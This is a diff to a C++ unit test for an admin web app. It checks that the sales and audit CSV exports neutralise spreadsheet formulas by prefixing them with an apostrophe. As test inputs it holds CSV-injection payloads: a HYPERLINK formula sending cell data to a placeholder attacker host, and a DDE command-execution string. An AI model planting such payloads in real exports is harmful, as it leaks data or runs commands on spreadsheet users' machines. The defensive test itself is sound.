@@ -1,14 +1,23 @@
-// The CSV writer, a download whose rows fail midway over the real HTTP server, and the
-// indexes the list and sales statements are planned on.
+// The CSV writer, a download whose rows fail midway over the real HTTP server, both exports
+// read back by a CSV parser, and the indexes the list and sales statements are planned on.
 #include "admin/csv.hpp"
 
 #include <gtest/gtest.h>
 
-#include <string>
+#include <nlohmann/json.hpp>
 
+#include <cstdint>
+#include <filesystem>
+#include <string>
+#include <vector>
+
+#include "admin/audit.hpp"
+#include "admin/handlers.hpp"
 #include "admin/sale_time.hpp"
 #include "admin/sales.hpp"
+#include "admin/sessions.hpp"
 #include "admin/vouchers_page.hpp"
+#include "admin/wiring.hpp"
 #include "common/base/command.hpp"
 #include "common/base/db.hpp"
 #include "common/web/app.hpp"
@@ -76,6 +85,68 @@ TEST(Csv, ADownloadWhoseRowsFailEndsWithoutItsLastChunk) {
   const taluvex::command::Result empty = fetch("/empty.csv");
   ASSERT_TRUE(empty.ok()) << empty.message();
   EXPECT_EQ(empty.out, "n\r\n");
+}
+
+class Exports : public taluvex::testing::StateDbTest {};
+
+// Text a spreadsheet would run as a formula (a board makes voucher codes of whatever user name
+// it was given) comes back from a CSV parser with a leading '; numbers stay numbers.
+TEST_F(Exports, ReadBackWithNoCellASpreadsheetWouldRun) {
+  namespace admin = taluvex::admin;
+  namespace db = taluvex::db;
+  admin::audit::init_audit_log();
+  const std::string hyperlink = "=HYPERLINK(\"HTTP://EVIL.EXAMPLE/?\"&A1,\"CLICK\")";
+  const std::vector<std::string> codes{hyperlink, "+CMD|'/C CALC'!A0", "@SUM(1+1)", "-2+3",
+                                       "\tTAB", "\rCR", "PLAIN=1"};
+  const auto at = static_cast<std::int64_t>(StateDbTest::PINNED_AT) - 60;
+  for (std::size_t i = 0; i < codes.size(); ++i) {
+    db::exec("INSERT INTO vouchers(code, mac, minutes_total, validity_minutes, created_at, "
+             "expires_at, status, source, paid_pesos, paid_coins) "
+             "VALUES (?, '=1', ?, 0, ?, 4000000000, 'pending', 'esp', -5, 0)",
+             codes[i], static_cast<std::int64_t>(i) + 10, at - static_cast<std::int64_t>(i));
+    db::exec("INSERT INTO audit_log(ts_unix, actor, action, target_kind, target_id, details_json, "
+             "ip) VALUES (?, 'owner', 'voucher.revoke', 'voucher', ?, '{}', '10.0.10.50')",
+             at - static_cast<std::int64_t>(i), codes[i]);
+  }
+  admin::SessionStore sessions;
+  admin::Program program = admin::make_program(
+      admin::paths_beside(std::filesystem::path(TALUVEX_ADMIN_BIN).parent_path()), {}, sessions);
+  web::Gate gate;
+  web::App app(admin::web_settings());
+  admin::add_routes(app, gate, program, admin::all_handlers());
+  web::Server server(app);
+  ASSERT_TRUE(server.bind("127.0.0.1", 0));
+  server.start();
+  const std::string cookie = std::string(admin::SESSION_COOKIE) + "=" + sessions.create();
+  // The rows as Python's csv module reads them.
+  const auto read_back = [&](const std::string& path) {
+    const taluvex::command::Result fetched = taluvex::command::run(
+        {"sh", "-c",
+         "curl -sS --max-time 20 -H \"Cookie: $2\" \"$1\" | python3 -c 'import csv, io, json, sys; "
+         "text = io.StringIO(sys.stdin.buffer.read().decode(), newline=\"\"); "
+         "print(json.dumps(list(csv.reader(text))))'",
+         "sh", "http://127.0.0.1:" + std::to_string(server.port()) + path, cookie},
+        {.timeout = std::chrono::seconds(30), .input = ""});
+    EXPECT_TRUE(fetched.ok()) << fetched.message();
+    return nlohmann::json::parse(fetched.out, nullptr, false);
+  };
+
+  const nlohmann::json sales = read_back("/sales/export.csv?range=all");
+  ASSERT_EQ(sales.size(), codes.size() + 1) << sales.dump();
+  EXPECT_EQ(sales[0], nlohmann::json({"ts_iso", "code", "mac", "source", "minutes_total",
+                                      "paid_pesos"}));
+  const nlohmann::json audit = read_back("/audit/export.csv?range=all");
+  ASSERT_EQ(audit.size(), codes.size() + 1) << audit.dump();
+  for (std::size_t i = 0; i < codes.size(); ++i) {
+    const std::string shown = codes[i].starts_with("PLAIN") ? codes[i] : "'" + codes[i];
+    const nlohmann::json& sale = sales[i + 1];
+    EXPECT_EQ(sale[1], shown) << sale.dump();
+    EXPECT_EQ(sale[2], "'=1");
+    EXPECT_EQ(sale[4], std::to_string(i + 10));
+    EXPECT_EQ(sale[5], "-5");  // a number, not text
+    EXPECT_EQ(audit[i + 1][4], shown) << audit[i + 1].dump();
+  }
+  server.stop();
 }
 
 class Plans : public taluvex::testing::StateDbTest {};
